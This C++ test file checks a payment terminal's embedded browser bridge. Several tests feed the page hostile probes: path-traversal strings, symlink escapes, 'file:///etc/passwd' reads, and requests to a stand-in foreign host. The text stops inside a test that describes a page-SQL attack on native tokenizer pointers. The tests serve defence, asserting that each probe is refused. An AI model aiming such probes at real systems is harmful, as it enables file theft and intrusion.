#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netdb.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <mutex>
#include <thread>

#include <filesystem>
#include <fstream>

#include <QApplication>
#include <QGuiApplication>
#include <QTest>
#include <QWindow>
#include <QEventLoop>
#include <QJsonDocument>
#include <QTimer>
#include <QVariant>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <nlohmann/json.hpp>

#include "foundation/cashier_global_var.h"
#include "foundation/global_vars.h"
#include "foundation/ini_helpers.h"
#include "foundation/sqlite_connection.h"
#include "foundation/log.h"
#include "key_fixture.h"
#include "page_sql/page_share.h"
#include "ui_core/payment_queue.h"
#include "ui_qt/payment_browser_form.h"
#include "web/cef_processor.h"
#include "report/data_module.h"
#include "web/cef_transport.h"
#include "dns_stand_in.h"
#include "page_eval.h"
#include "payment_window.h"
#include "platform/process.h"
#include "temp_dir.h"
#include "web_fixture.h"

namespace tp {
namespace {

// Waits until the script's value is not null (or 20 s passed).
QVariant WaitFor(QWebEnginePage& page, const QString& js) {
  for (int i = 0; i < 400; ++i) {
    QVariant v = Eval(page, js);
    if (v.isValid() && !v.isNull()) return v;
    QEventLoop loop;
    QTimer::singleShot(50, &loop, &QEventLoop::quit);
    loop.exec();
  }
  return {};
}

void BrowserPump(int ms) {
  QEventLoop loop;
  QTimer::singleShot(ms, &loop, &QEventLoop::quit);
  loop.exec();
}

// An installation whose home page is `home`, its database folder made.
struct THomeDesk {
  explicit THomeDesk(const std::string& home) {
    std::filesystem::create_directories(GlobalVars().ConfigPath);
    WriteIniString(GlobalVars().TerminalIni, "Terminal", "Homepage", home);
    InitGlobalVars(inst.program(), {}, true);
    std::filesystem::create_directories(GlobalVars().DatabasePath);
  }
  test::Installation inst{{}, false};
};

bool Load(QWebEnginePage& page, const QUrl& url) {
  bool ok = false;
  QEventLoop loop;
  QObject::connect(&page, &QWebEnginePage::loadFinished, &loop, [&](bool r) {
    ok = r;
    loop.quit();
  });
  QTimer::singleShot(30000, &loop, &QEventLoop::quit);
  page.load(url);
  loop.exec();
  return ok;
}

TEST(CefBrowser, PageCallsNativesSynchronouslyAndOtherOriginsAreRefused) {
  test::Installation inst({}, false);
  TCefProcessor cef;
  cef.SitePath = std::string(TEST_SITE_DIR) + "/";
  std::vector<std::string> saved;
  cef.OnGetSoftVersion = [] { return std::string("1.2.3.4"); };
  cef.OnSavePay = [&](const std::string& text) {
    saved.push_back(text);
    return true;
  };

  QWebEngineProfile profile;  // off the record: nothing kept on disk
  TCefSchemeHandler handler(cef, std::string(TEST_SITE_DIR) + "/");
  InstallCefBridge(&profile, &handler);
  QWebEnginePage page(&profile);
  ASSERT_TRUE(Load(page, CefSiteUrl(std::string(TEST_SITE_DIR) + "/", std::string(TEST_SITE_DIR) + "/index.html", "id=5&pay_id=")));

  const QVariant json = WaitFor(page, "window.results ? JSON.stringify(window.results, "
                                      "function(k, v) { return v === undefined ? '<undefined>' : v; }) : null");
  ASSERT_TRUE(json.isValid());
  const auto r = nlohmann::json::parse(json.toString().toStdString());
  EXPECT_EQ(r["search"], "?id=5&pay_id=");
  EXPECT_EQ(r["version"], "1.2.3.4");
  EXPECT_EQ(r["valid"], true);
  EXPECT_EQ(r["outside"], false);
  EXPECT_EQ(r["guarded"], "<undefined>");
  EXPECT_EQ(r["mkkp"], "<undefined>");
  EXPECT_EQ(r["fee"], nlohmann::json::parse(R"({"enable":false,"fee":0,"min_fee":0})"));
  EXPECT_EQ(r["iconv"], "Привет");
  EXPECT_EQ(r["iconvFalse"], false);
  EXPECT_EQ(r["umarsh"], "ERROR: Not init");
  EXPECT_EQ(r["saved"], true);
  ASSERT_EQ(saved.size(), 1u);
  const auto pays = nlohmann::json::parse(saved[0]);
  EXPECT_EQ(pays[0]["params"]["id"], "p1");
  EXPECT_EQ(pays[0]["params"]["amount_pl"], 100);

  // The program calls into the page.
  ExecJS(&page, CefReportPrintedScript("it's.json"));
  EXPECT_EQ(WaitFor(page, "window.printed || null").toString().toStdString(), "it's.json");

  // A page of another origin gets `cef`, but its calls never reach the program.
  bool called = false;
  cef.OnGetSoftVersion = [&] {
    called = true;
    return std::string("x");
  };
  page.setHtml("<script>window.v = String(cef.soft_version());</script>", QUrl("http://other.invalid/"));
  EXPECT_EQ(WaitFor(page, "window.v || null").toString().toStdString(), "undefined");
  EXPECT_FALSE(called);
}

// A document far beyond the engine's limit on addresses reaches the program
// whole; a call beyond the program's own limit is refused with a logged
// error and an answer the page sees.
TEST(CefBrowser, LargeArgumentsArriveWholeOrFailVisibly) {
  test::Installation inst({}, false);
  TLog::GetInstance().SetAppLogPath(GlobalVars().LogPath);
  TCefProcessor cef;
  cef.SitePath = std::string(TEST_SITE_DIR) + "/";
  std::vector<std::string> saved;
  cef.OnSavePay = [&](const std::string& text) {
    saved.push_back(text);
    return true;
  };
  QWebEngineProfile profile;
  TCefSchemeHandler handler(cef, std::string(TEST_SITE_DIR) + "/");
  InstallCefBridge(&profile, &handler);
  QWebEnginePage page(&profile);
  ASSERT_TRUE(Load(page, CefSiteUrl(std::string(TEST_SITE_DIR) + "/", std::string(TEST_SITE_DIR) + "/index.html", "id=5&pay_id=")));
  ASSERT_TRUE(WaitFor(page, "window.results ? 1 : null").isValid());
  saved.clear();

  // About 5 MB of address once encoded (Cyrillic and a character outside the
  // basic plane, whose surrogate pair must not be split between pieces).
  const QString make =
      "var big = JSON.stringify([{params: {id: 'big', note: 'ж'.repeat(300001) + '\\u{1F600}' + 'я'.repeat(200000)}, "
      "receipt: {}}]); ";
  EXPECT_EQ(Eval(page, make + "String(cef.save_pay(big))").toString().toStdString(), "true");
  ASSERT_EQ(saved.size(), 1u);
  const auto doc = nlohmann::json::parse(saved[0], nullptr, false);
  ASSERT_TRUE(doc.is_array());
  const std::string note = doc[0]["params"]["note"];
  EXPECT_EQ(note.size(), 300001u * 2 + 4 + 200000u * 2);
  EXPECT_EQ(note.substr(600002, 4), "\xF0\x9F\x98\x80");

  // Beyond the program's limit: false for the page, an error in the log.
  handler.SetMaxCallSize(256 * 1024);
  EXPECT_EQ(Eval(page, make + "String(cef.save_pay(big))").toString().toStdString(), "false");
  EXPECT_EQ(saved.size(), 1u);
  EXPECT_NE(test::LogText(TLog::GetInstance().LogName()).find("Вызов [save_pay] отклонен"), std::string::npos);
  // Small calls are untouched.
  EXPECT_EQ(Eval(page, "String(cef.save_pay('[1]'))").toString().toStdString(), "true");
  EXPECT_EQ(saved.back(), "[1]");
  UninstallCefBridge(&profile, &handler);
}

// The site server gives files of the site folder only, and a frame of another
// origin inside a site page gets nothing from the program.
TEST(CefBrowser, SiteServerStaysInItsFolderAndForeignFramesGetNothing) {
  test::Installation inst({}, false);
  test::TempDir root;
  const std::string site = root / "site/";
  std::filesystem::create_directories(site);
  std::filesystem::create_directories(root / "outside");
  std::ofstream(root / "outside/secret.txt") << "secret";
  std::ofstream(site + "inside.txt") << "inside";
  std::filesystem::create_symlink(root / "outside/secret.txt", site + "secret.txt");
  std::filesystem::create_directory_symlink(root / "outside", site + "out");
  std::ofstream(site + "probe.html")
      << "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body><script>"
         "function get(path) { try { var x = new XMLHttpRequest(); x.open('GET', path, false); x.send();"
         "  return x.status === 200 ? x.responseText : 'status ' + x.status; } catch (e) { return 'refused'; } }"
         "window.addEventListener('message', function(e) { window.frameResult = String(e.data); });"
         "var f = document.createElement('iframe');"
         "f.src = 'data:text/html,' + encodeURIComponent('<script>var v; try { v = typeof cef === \"undefined\" ? "
         "\"no cef\" : String(cef.soft_version()); } catch (e) { v = \"error\"; } parent.postMessage(v, \"*\");<' + "
         "'/script>');"
         "document.body.appendChild(f);"
         "</script></body></html>";

  TCefProcessor cef;
  cef.SitePath = site;
  bool called = false;
  cef.OnGetSoftVersion = [&] {
    called = true;
    return std::string("answered");
  };
  QWebEngineProfile profile;
  TCefSchemeHandler handler(cef, site);
  InstallCefBridge(&profile, &handler);
  QWebEnginePage page(&profile);
  ASSERT_TRUE(Load(page, CefSiteUrl(site, site + "probe.html", "")));

  EXPECT_EQ(Eval(page, "get('inside.txt')").toString().toStdString(), "inside");
  EXPECT_EQ(Eval(page, "String(cef.soft_version())").toString().toStdString(), "answered");
  // Arguments of the wrong shape are read as empty, not thrown into the engine.
  const auto odd = nlohmann::json::parse(
      Eval(page, "get('/__cef__/log?a=' + encodeURIComponent('[{\"s\":1,\"b\":\"x\",\"i\":[]}, 7]'))")
          .toString()
          .toStdString(),
      nullptr, false);
  EXPECT_EQ(odd, nlohmann::json::parse(R"({"t":"b","v":true})"));
  called = false;
  for (const char* path : {"secret.txt", "out/secret.txt", "..%2Foutside%2Fsecret.txt", "%2e%2e/outside/secret.txt",
                           "/..%2F..%2Foutside/secret.txt", "out%2Fsecret.txt"})
    EXPECT_NE(Eval(page, QString("get('%1')").arg(path)).toString().toStdString(), "secret") << path;

  const std::string framed = WaitFor(page, "window.frameResult || null").toString().toStdString();
  EXPECT_NE(framed, "");
  EXPECT_NE(framed, "answered");
  EXPECT_FALSE(called);
  // A local file page is another origin too.
  page.setHtml("<script>window.v = String(cef.soft_version());</script>",
               QUrl::fromLocalFile(QString::fromStdString(root / "outside/page.html")));
  EXPECT_EQ(WaitFor(page, "window.v || null").toString().toStdString(), "undefined");
  EXPECT_FALSE(called);
  UninstallCefBridge(&profile, &handler);
}

// A listener on another port of this host that answers anything (to any
// origin) and counts who reached it.
class TOtherHost {
 public:
  TOtherHost() {
    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(fd_, 16) != 0 ||
        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
      throw std::runtime_error("cannot listen");
    port_ = ntohs(a.sin_port);
    if (::pipe2(stop_, O_CLOEXEC) != 0) throw std::runtime_error("pipe");
    thread_ = std::thread([this] { Serve(); });
  }
  ~TOtherHost() {
    [[maybe_unused]] ssize_t n = ::write(stop_[1], "x", 1);
    thread_.join();
    ::close(fd_);
    ::close(stop_[0]);
    ::close(stop_[1]);
  }
  int Port() const { return port_; }
  int Reached() const { return reached_; }

 private:
  void Serve() {
    for (;;) {
      pollfd p[2] = {{fd_, POLLIN, 0}, {stop_[0], POLLIN, 0}};
      if (::poll(p, 2, -1) < 0 || p[1].revents) return;
      const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
      if (c < 0) continue;
      ++reached_;
      std::string got;
      char buf[4096];
      pollfd r{c, POLLIN, 0};
      while (got.find("\r\n\r\n") == std::string::npos && ::poll(&r, 1, 1000) > 0) {
        const ssize_t n = ::recv(c, buf, sizeof buf, 0);
        if (n <= 0) break;
        got.append(buf, static_cast<std::size_t>(n));
      }
      const std::string reply =
          "HTTP/1.0 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Type: text/plain\r\n\r\nreached";
      [[maybe_unused]] ssize_t n = ::send(c, reply.data(), reply.size(), MSG_NOSIGNAL);
      ::close(c);
    }
  }
  int fd_ = -1, port_ = 0, stop_[2] = {-1, -1};
  std::atomic<int> reached_{0};
  std::thread thread_;
};

// The payment window's page sees its site and nothing else: no local file,
// nothing outside the site folder, no folder listing, no other host (by
// script, image, frame or navigation), while the site's pages, images and
// the natives work.
TEST(CefBrowser, PaymentPageIsConfinedToItsSite) {
  test::Installation inst({}, false);
  test::TempDir root;
  const std::string site = root / "site/";
  std::filesystem::create_directories(site + "sub");
  std::filesystem::create_directories(root / "outside");
  std::ofstream(root / "outside/secret.txt") << "secret";
  std::ofstream(site + "inside.txt") << "inside";
  std::ofstream(site + "sub/leaf.txt") << "leaf";
  // A PNG of one pixel.
  static const unsigned char kPng[] = {
      0x89, 0x50, 0x4E, 0x47, 0x0D, 0x0A, 0x1A, 0x0A, 0x00, 0x00, 0x00, 0x0D, 0x49, 0x48, 0x44, 0x52, 0x00, 0x00,
      0x00, 0x01, 0x00, 0x00, 0x00, 0x01, 0x08, 0x06, 0x00, 0x00, 0x00, 0x1F, 0x15, 0xC4, 0x89, 0x00, 0x00, 0x00,
      0x0D, 0x49, 0x44, 0x41, 0x54, 0x78, 0x9C, 0x63, 0xF8, 0xCF, 0xC0, 0xF0, 0x1F, 0x00, 0x05, 0x00, 0x01, 0xFF,
      0x89, 0x99, 0x3D, 0x1D, 0x00, 0x00, 0x00, 0x00, 0x49, 0x45, 0x4E, 0x44, 0xAE, 0x42, 0x60, 0x82};
  std::ofstream(site + "logo.png", std::ios::binary).write(reinterpret_cast<const char*>(kPng), sizeof kPng);
  TOtherHost other;
  const std::string host = "http://127.0.0.1:" + std::to_string(other.Port());
  std::ofstream(site + "probe.html")
      << "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>"
         "<img id=\"logo\" src=\"logo.png\"><img id=\"remote\" src=\"" << host << "/remote.png\">"
         "<iframe src=\"" << host << "/frame\"></iframe><script>"
         "function get(path) { try { var x = new XMLHttpRequest(); x.open('GET', path, false); x.send();"
         "  return x.status === 200 ? x.responseText : 'status ' + x.status; } catch (e) { return 'refused'; } }"
         "window.fetched = null;"
         "fetch('" << host << "/fetch', {mode: 'no-cors'}).then(function() { window.fetched = 'reached'; },"
         "  function() { window.fetched = 'refused'; });"
         "window.addEventListener('load', function() { window.ready = 1; });"
         "</script></body></html>";

  std::filesystem::create_directories(GlobalVars().ConfigPath);
  WriteIniString(GlobalVars().TerminalIni, "Terminal", "Homepage", site + "probe.html");
  InitGlobalVars(inst.program(), {}, true);
  TLog::GetInstance().SetAppLogPath(GlobalVars().LogPath);
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.SetServiceID(7);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& page = *form.Browser()->page();
  ASSERT_TRUE(WaitFor(page, "window.ready && window.fetched ? 1 : null").isValid());

  // The site works: its files, its images, the natives.
  EXPECT_EQ(Eval(page, "get('inside.txt')").toString().toStdString(), "inside");
  EXPECT_EQ(Eval(page, "get('sub/leaf.txt')").toString().toStdString(), "leaf");
  EXPECT_EQ(Eval(page, "document.getElementById('logo').naturalWidth").toInt(), 1);
  EXPECT_EQ(Eval(page, "String(cef.soft_version())").toString().toStdString(), CashierVars().AppVersion);
  EXPECT_EQ(Eval(page, "String(cef.validFile('inside.txt'))").toString().toStdString(), "true");

  const std::string outside = QUrl::fromLocalFile(QString::fromStdString(root / "outside/secret.txt")).toString().toStdString();
  const std::string folder = QUrl::fromLocalFile(QString::fromStdString(site)).toString().toStdString();
  struct Probe {
    const char* what;
    std::string path;
  };
  const std::vector<Probe> probes = {
      {"a local file", "file:///etc/passwd"},
      {"a file outside the site", outside},
      {"a path outside the site", "../outside/secret.txt"},
      {"an escaped path outside the site", "%2e%2e/outside/secret.txt"},
      {"a folder", folder},
      {"a folder of the site", "sub/"},
      {"another host", host + "/xhr"},
  };
  for (const Probe& p : probes) {
    SCOPED_TRACE(p.what);
    const std::string got = Eval(page, QString::fromStdString("get(" + nlohmann::json(p.path).dump() + ")"))
                                .toString()
                                .toStdString();
    EXPECT_TRUE(got == "refused" || got.rfind("status ", 0) == 0) << got;
  }
  EXPECT_EQ(Eval(page, "window.fetched").toString().toStdString(), "refused");
  EXPECT_EQ(Eval(page, "document.getElementById('remote').naturalWidth").toInt(), 0);

  // Navigation leaves the site for nowhere.
  const QUrl home = page.url();
  for (const std::string& target : {host + "/nav", std::string("file:///etc/passwd"), folder}) {
    SCOPED_TRACE(target);
    Eval(page, QString::fromStdString("location.href = " + nlohmann::json(target).dump() + "; 1"));
    BrowserPump(500);
    EXPECT_EQ(page.url(), home);
    EXPECT_EQ(Eval(page, "get('inside.txt')").toString().toStdString(), "inside");
  }
  EXPECT_EQ(other.Reached(), 0);
  EXPECT_NE(test::LogText(TLog::GetInstance().LogName()).find("Запрос отклонен"), std::string::npos);
  form.reject();
  BrowserPump(100);
}

// The payment window on the test site: the address, natives answered by the
// window's handlers, the program calling the page, a payment saved into the
// queue, the window closed and its browser freed.
TEST(CefBrowser, PaymentWindowTakesAPaymentIntoTheQueue) {
  const THomeDesk desk(std::string(TEST_SITE_DIR) + "/pay.html");
  {
    TGConnection c;
    c.SetDatabase(GlobalVars().DatabasePath + "services.db");
    c.Connect();
    c.ExecSQL("CREATE TABLE t (a INTEGER);");
  }

  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  int changed = 0, scanner_on = 0;
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.Page().OnQueueChanged = [&] { ++changed; };
  form.OnEnableBarcodeScanner = [&] { ++scanner_on; };
  form.SetServiceID(7);
  form.SetPayID("");
  form.SetDublicatPay(R"({"copy":1})");
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  EXPECT_FALSE(form.Browser()->acceptDrops());
  QWebEnginePage& page = *form.Browser()->page();

  const QVariant json = WaitFor(page, "window.results ? JSON.stringify(window.results, "
                                      "function(k, v) { return v === undefined ? '<undefined>' : v; }) : null");
  ASSERT_TRUE(json.isValid());
  const auto r = nlohmann::json::parse(json.toString().toStdString());
  EXPECT_EQ(r["search"], "?id=7&pay_id=");
  EXPECT_EQ(r["storage"], nullptr);
  EXPECT_EQ(r["version"], CashierVars().AppVersion);
  EXPECT_EQ(r["barcode"], false);
  EXPECT_EQ(r["guarded"], "<undefined>");
  EXPECT_EQ(r["payId"].get<std::string>().size(), 32u);
  EXPECT_GE(r["receipt"].get<std::string>().size(), 17u);
  EXPECT_EQ(r["dublicat"], R"({"copy":1})");
  EXPECT_EQ(r["dublicatAgain"], "");
  EXPECT_TRUE(r["screen"]["monitor"].contains("primiry"));
  EXPECT_EQ(r["position"], true);
  EXPECT_EQ(r["query"]["records"], nlohmann::json::parse(R"([{"one":1}])")) << r["query"];
  EXPECT_EQ(form.geometry().width(), 640);

  form.ExecJS(CefReportPrintedScript("report.json"));
  EXPECT_EQ(WaitFor(page, "window.printed || null").toString().toStdString(), "report.json");

  // The window closes as soon as the page has its answer.
  std::vector<std::string> calls;
  form.CefProcessor().OnGetSiteCommand = [&](const std::string& c) { calls.push_back(c); };
  Eval(page, "save()");
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].rfind("function: \"save_pay\"", 0), 0u) << calls[0];
  EXPECT_NE(calls[0].find("return value: \"true\""), std::string::npos) << calls[0];
  ASSERT_EQ(queue.Size(), 1u);
  EXPECT_EQ(queue.Row(0).service_id, 7);
  EXPECT_EQ(queue.Row(0).account, "9001234567");
  EXPECT_EQ(queue.Row(0).id, r["payId"]);
  EXPECT_EQ(changed, 1);
  EXPECT_TRUE(PumpUntil([&] { return !form.isVisible(); }));
  EXPECT_EQ(form.Browser(), nullptr);
  EXPECT_EQ(scanner_on, 1);

  // The next payment gets a fresh page; cancel leaves the queue alone.
  form.SetServiceID(8);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& next = *form.Browser()->page();
  EXPECT_EQ(WaitFor(next, "window.results ? window.results.search : null").toString().toStdString(),
            "?id=8&pay_id=");
  EXPECT_EQ(Eval(next, "window.results.dublicat").toString().toStdString(), "");
  Eval(next, "cef.cancel_pay()");
  EXPECT_TRUE(PumpUntil([&] { return !form.isVisible(); }));
  EXPECT_EQ(queue.Size(), 1u);
  EXPECT_EQ(scanner_on, 3);  // cancel_pay, then the close
}

// Counts the changes of a widget's native window while the widget is shown.
class TWinIdWatch : public QObject {
 public:
  explicit TWinIdWatch(QWidget& w) : FWidget(w) { w.installEventFilter(this); }
  int shown_changes = 0;
  bool eventFilter(QObject* o, QEvent* e) override {
    if (e->type() == QEvent::WinIdChange && FWidget.isVisible()) ++shown_changes;
    return QObject::eventFilter(o, e);
  }

 private:
  QWidget& FWidget;
};

// The payment window keeps the native window it is shown in while its page
// comes up, on the first opening as on later ones: a window made anew under
// the cashier's hands loses what was typed into it. Needs a display with GL
// (ui_web_browser_tests_x11 runs it under Xvfb).
TEST(CefBrowser, PaymentWindowKeepsItsNativeWindowWhileShown) {
  if (QGuiApplication::platformName() != "xcb") GTEST_SKIP() << "needs an X display";
  const THomeDesk desk(std::string(TEST_SITE_DIR) + "/pay.html");

  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  TWinIdWatch watch(form);
  for (int opening = 1; opening <= 2; ++opening) {
    SCOPED_TRACE(opening);
    watch.shown_changes = 0;
    form.SetServiceID(7);
    form.show();
    const WId shown = form.winId();
    ASSERT_NE(form.Browser(), nullptr);
    ASSERT_TRUE(WaitFor(*form.Browser()->page(), "window.results ? 1 : null").isValid());
    BrowserPump(1000);
    EXPECT_EQ(watch.shown_changes, 0);
    EXPECT_EQ(form.winId(), shown);
    form.reject();
    BrowserPump(100);
  }
}

// Until its page has loaded the payment window says that it loads, on each
// opening and again while a navigation loads; a loaded page shows alone.
TEST(CefBrowser, PaymentWindowSaysItLoadsUntilThePageHasLoaded) {
  const THomeDesk desk(std::string(TEST_SITE_DIR) + "/pay.html");

  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  auto wait_hidden = [&] { return PumpUntil([&] { return form.LoadingSign() && !form.LoadingSign()->isVisible(); }); };
  for (int opening = 1; opening <= 2; ++opening) {
    SCOPED_TRACE(opening);
    form.SetServiceID(7);
    form.show();
    ASSERT_NE(form.Browser(), nullptr);
    ASSERT_NE(form.LoadingSign(), nullptr);
    // Shown with the window, before the engine had a moment to load.
    EXPECT_TRUE(form.LoadingSign()->isVisible());
    EXPECT_EQ(form.LoadingSign()->text().toStdString(), "Загрузка страницы…");
    QWebEnginePage& page = *form.Browser()->page();
    ASSERT_TRUE(WaitFor(page, "window.results ? 1 : null").isValid());
    EXPECT_TRUE(wait_hidden());
    EXPECT_TRUE(form.Browser()->isVisible());

    // A reload: the sign is back when the load starts, and goes at its end.
    bool shown_at_start = false, started = false;
    QObject::connect(form.Browser(), &QWebEngineView::loadStarted, &form, [&] {
      started = true;
      shown_at_start = form.LoadingSign() && form.LoadingSign()->isVisible();
    });
    Eval(page, "location.reload()");
    ASSERT_TRUE(PumpUntil([&] { return started; }));
    EXPECT_TRUE(shown_at_start);
    EXPECT_TRUE(wait_hidden());
    form.reject();
    BrowserPump(100);
    EXPECT_EQ(form.LoadingSign(), nullptr);
  }
}

// A load that fails, or a navigation the window refuses, never leaves the
// sign up: the window says that it loads only while it does.
TEST(CefBrowser, PaymentWindowsLoadingSignGoesWhenALoadFails) {
  struct Case {
    const char* what;
    std::string home;
    const char* then;  // script run once the page has settled, or null
  };
  const Case cases[] = {
      {"missing page", std::string(TEST_SITE_DIR) + "/no-such-page.html", nullptr},
      {"refused navigation", std::string(TEST_SITE_DIR) + "/pay.html", "location.href = 'https://example.com/'"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const THomeDesk desk(c.home);

    QWebEngineProfile profile;
    TPaymentQueue queue{CashierVars()};
    TPaymentBrowserForm form(queue, nullptr, &profile);
    int finished = 0;
    form.SetServiceID(7);
    form.show();
    ASSERT_NE(form.Browser(), nullptr);
    ASSERT_NE(form.LoadingSign(), nullptr);
    QObject::connect(form.Browser(), &QWebEngineView::loadFinished, &form, [&](bool) { ++finished; });
    EXPECT_TRUE(form.LoadingSign()->isVisible());
    ASSERT_TRUE(PumpUntil([&] { return finished > 0; })) << "the first load never ended";
    if (c.then) {
      // The refused navigation's load starts and ends at once.
      Eval(*form.Browser()->page(), c.then);
      ASSERT_TRUE(PumpUntil([&] { return finished >= 2; })) << finished << " loads ended";
      // Still on its own page: the refused address never loaded.
      const QString at = form.Browser()->url().toString();
      EXPECT_TRUE(at.contains("pay.html") && !at.contains("example.com")) << at.toStdString();
    }
    EXPECT_TRUE(PumpUntil([&] { return !form.LoadingSign()->isVisible(); }));
    form.reject();
    BrowserPump(100);
  }
}

// The installed site takes a payment: the home page hands over to the
// payment page, which refuses a bad amount and queues a good one.
TEST(CefBrowser, InstalledSiteQueuesAPayment) {
  const THomeDesk desk(std::string(INSTALL_SITE_DIR) + "/index.html");
  {
    TGConnection c;
    c.SetDatabase(GlobalVars().DatabasePath + "services.db");
    c.Connect();
    c.ExecSQL("CREATE TABLE services (id INTEGER PRIMARY KEY, name TEXT, full_name TEXT, max_amount DECIMAL(18, 2));"
              "INSERT INTO services VALUES (2, 'Демо Интернет', 'ООО Демо', 15000);");
  }
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  TPaymentBrowserForm form(queue, nullptr, &profile);
  form.SetServiceID(2);
  form.show();
  ASSERT_NE(form.Browser(), nullptr);
  QWebEnginePage& page = *form.Browser()->page();
  EXPECT_EQ(WaitFor(page, "location.pathname == '/pay.html' && document.getElementById('service') ? "
                          "document.getElementById('service').textContent : null")
                .toString()
                .toStdString(),
            "Демо Интернет");
  Eval(page, "document.getElementById('acc').value = '9001234567';"
             "document.getElementById('amount').value = '0';"
             "document.getElementById('btnSave').click();");
  EXPECT_NE(Eval(page, "document.getElementById('message').textContent").toString().toStdString(), "");
  EXPECT_TRUE(queue.Empty());
  Eval(page, "document.getElementById('amount').value = '150,5';"
             "document.getElementById('btnSave').click();");
  ASSERT_EQ(queue.Size(), 1u);
  EXPECT_EQ(queue.Row(0).service_id, 2);
  EXPECT_EQ(queue.Row(0).service_name, "Демо Интернет");
  EXPECT_EQ(queue.Row(0).account, "9001234567");
  EXPECT_EQ(queue.Row(0).amount_pl.ToString(2), "150.50");
  EXPECT_EQ(queue.Row(0).id.size(), 32u);
  const auto receipt = nlohmann::json::parse(queue.Row(0).receipt_json);
  EXPECT_EQ(receipt["receipt_template"], "pay");
  EXPECT_EQ(receipt["add_pay"][0]["price"], 150.5);
}

// The installed payment page's "Отчёт": a report document shown through the
// report module, the page told of the print.
TEST(CefBrowser, InstalledSiteShowsAPageReport) {
  const THomeDesk desk(std::string(INSTALL_SITE_DIR) + "/index.html");
  std::filesystem::create_directories(GlobalVars().ReportsPath);
  std::filesystem::copy_file(std::string(INSTALL_SITE_DIR) + "/../Data/Reports/PageReport.html",
                             GlobalVars().ReportsPath + "PageReport.html");
  {
    TGConnection c;
    c.SetDatabase(GlobalVars().DatabasePath + "services.db");
    c.Connect();
    c.ExecSQL("CREATE TABLE services (id INTEGER PRIMARY KEY, name TEXT, full_name TEXT, max_amount DECIMAL(18, 2));"
              "INSERT INTO services VALUES (2, 'Демо <Интернет>', 'ООО Демо', 15000);");
  }
  struct Viewer : IReportViewer {
    void ShowReport(const TPreparedReport& r, std::function<void()> printed) override {
      shown.push_back(r);
      on_printed = std::move(printed);
    }
    std::vector<TPreparedReport> shown;
    std::function<void()> on_printed;
  } viewer;
  DModule().SetViewer(&viewer);
  QWebEngineProfile profile;
  TPaymentQueue queue{CashierVars()};
  {
    TPaymentBrowserForm form(queue, nullptr, &profile);
    form.SetServiceID(2);
    form.show();
    ASSERT_NE(form.Browser(), nullptr);
    QWebEnginePage& page = *form.Browser()->page();
    WaitFor(page, "location.pathname == '/pay.html' && document.getElementById('service') ? 1 : null");
    Eval(page, "document.getElementById('acc').value = '9001234567';"
               "document.getElementById('amount').value = '150,5';"
               "window.report_printed = function(n) { window.printedName = n; };"
               "document.getElementById('btnReport').click();");
    // Laid out by its worker; the limit only catches a hang.
    for (int i = 0; i < 6000 && (DModule().PageReportBusy() || viewer.shown.empty()); ++i) QTest::qWait(20);
    ASSERT_EQ(viewer.shown.size(), 1u);
    EXPECT_EQ(viewer.shown[0].Template, "PageReport");
    EXPECT_NE(viewer.shown[0].Html.find("Демо &lt;Интернет&gt;, счёт 9001234567"), std::string::npos);
    EXPECT_NE(viewer.shown[0].Html.find("Сто пятьдесят рублей  50 копеек"), std::string::npos);
    EXPECT_EQ(Eval(page, "document.getElementById('message').textContent").toString().toStdString(), "");
    ASSERT_TRUE(viewer.on_printed);
    viewer.on_printed();
    EXPECT_EQ(WaitFor(page, "window.printedName || null").toString().toStdString(), "PageReport");
    EXPECT_TRUE(queue.Empty());
  }
  DModule().SetViewer(nullptr);
}

// Opens the payment window on a page of a site folder of its own.
class TProbeSite {
 public:
  explicit TProbeSite(const std::string& page, const std::vector<std::string>& args = {}) : inst_(args, false) {
    site_ = root_ / "site/";
    std::filesystem::create_directories(site_);
    std::ofstream(site_ + "probe.html") << page;
    std::filesystem::create_directories(GlobalVars().ConfigPath);
    WriteIniString(GlobalVars().TerminalIni, "Terminal", "Homepage", site_ + "probe.html");
    InitGlobalVars(inst_.program(), args, true);
    TLog::GetInstance().SetAppLogPath(GlobalVars().LogPath);
    std::filesystem::create_directories(GlobalVars().DatabasePath);
  }
  // Another file of the site.
  void Add(const std::string& name, const std::string& text) { std::ofstream(site_ + name) << text; }

 private:
  test::Installation inst_;
  test::TempDir root_;
  std::string site_;
};

// An attack from a page through the real bridge: the page's read
// path asks the library for its tokenizer pointer, its write path sets a
// pointer of its own and builds a full-text table, and it turns the schema
// writable. All are refused; the page's ordinary reads and writes work.
TEST(CefBrowser, PageSqlReachesNoNativeCodeNorTheSchema) {
  TProbeSite site(
      "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body><script>"
      "function q(sql) { return JSON.parse(cef.select_from_db_name(sql, 'pages.db')); }"
